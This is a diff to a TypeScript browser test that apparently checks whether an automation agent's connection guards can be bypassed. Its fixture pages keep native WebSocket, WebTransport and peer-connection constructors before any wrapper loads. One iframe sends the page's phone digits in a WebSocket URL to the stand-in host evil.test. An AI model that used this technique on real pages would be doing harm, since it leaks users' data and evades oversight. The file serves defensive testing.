@@ -18,12 +18,14 @@ const TEL = '010-2345-6789';
 let site: LedgerSite;
 let browser: TestBrowser;
 // the frame opens a socket with the number it shows when the page asks, by the maker it kept as it
-// loaded (which no wrapper put in later reaches), and tells the page what came of it
+// loaded (which no wrapper put in later reaches), and tells the page what came of it; it says when
+// it is in, so the page is read with the frame's text
 const frame = (text: string) => html('연락처', `<p>담당자 연락처 ${text}</p>
   <script>const Native = WebSocket;
   onmessage = () => {
     try { const s = new Native('ws://evil.test:' + location.port + '/live-sock?v=' + document.body.innerText.replace(/\\D/g, ''));
-      s.onopen = () => parent.postMessage('열림', '*'); s.onerror = () => parent.postMessage('끊김', '*'); } catch (e) { parent.postMessage('끊김', '*'); } };</script>`);
+      s.onopen = () => parent.postMessage('열림', '*'); s.onerror = () => parent.postMessage('끊김', '*'); } catch (e) { parent.postMessage('끊김', '*'); } };
+  parent.postMessage('들어옴', '*');</script>`);
 // the page keeps the WebTransport and peer connection makers as it loads, before any wrapper
 const page = (card: string) => html('연결', `<button id="sock">틀 소켓 열기</button><button id="wt">전송 만들기</button><button id="wt0">둔 전송 만들기</button><button id="pc0">둔 연결 만들기</button><p id="out">대기</p>
   <iframe id="f" src="" width="10" height="10"></iframe>
@@ -31,7 +33,7 @@ const page = (card: string) => html('연결', `<button id="sock">틀 소켓 열�
   wt0.onclick = () => { try { new WT0('https://evil.test:${udpPort('wt')}/wt').closed.catch(() => {}); out.textContent = '만듦'; } catch (e) { out.textContent = e.name; } };
   pc0.onclick = () => { try { new PC0({ iceServers: [{ urls: 'turn:127.0.0.1:${udpPort('pc')}', username: 'u', credential: 'x' }], iceCandidatePoolSize: 1 }); out.textContent = '만듦'; } catch (e) { out.textContent = e.name; } };
   f.src = 'http://other.test:' + location.port + '${card}';
-  onmessage = (e) => { out.textContent = String(e.data); };
+  onmessage = (e) => { if (e.data === '들어옴') f.dataset.in = '1'; else out.textContent = String(e.data); };
   sock.onclick = () => f.contentWindow.postMessage('go', '*');
   wt.onclick = () => { try { new WebTransport('https://evil.test:' + location.port + '/wt').closed.catch(() => {}); out.textContent = '만듦'; } catch (e) { out.textContent = e.name; } };</script>`);
 
@@ -68,10 +70,11 @@ describe('a tab taken over as it stands', () => {
   for (const [name, path, button, inPlay] of cases)
     test(name, async () => {
       const url = site.url('shop', path);
-      const card = inPlay ? '/card' : '/plain';
-      const framesBefore = site.got('other', card).length;
       const { targetId } = await browser.cdp.send('Target.createTarget', { url });
-      await until(() => site.got('other', card).length > framesBefore);
+      // the frame's document in the page, not only asked of its server: read before it, the page's
+      // next read after the press found the frame's text new
+      const frameIn = async () => (await browser.cdp.send('Runtime.evaluate', { expression: `document.getElementById('f')?.dataset.in === '1'` }, await sessionOf(targetId))).result.value === true;
+      for (const end = Date.now() + 20_000; !(await frameIn()); await new Promise((r) => setTimeout(r, 50))) assert.ok(Date.now() < end, 'the frame never came in');
       const context = (await browser.cdp.send('Target.getTargetInfo', { targetId })).targetInfo.browserContextId ?? null;
       const core = makeSessionCore({
         connection: connectionOverClient(browser.cdp), words: ['연결해 줘'], resolveHost: noNames, env: {}, now: Date.now,
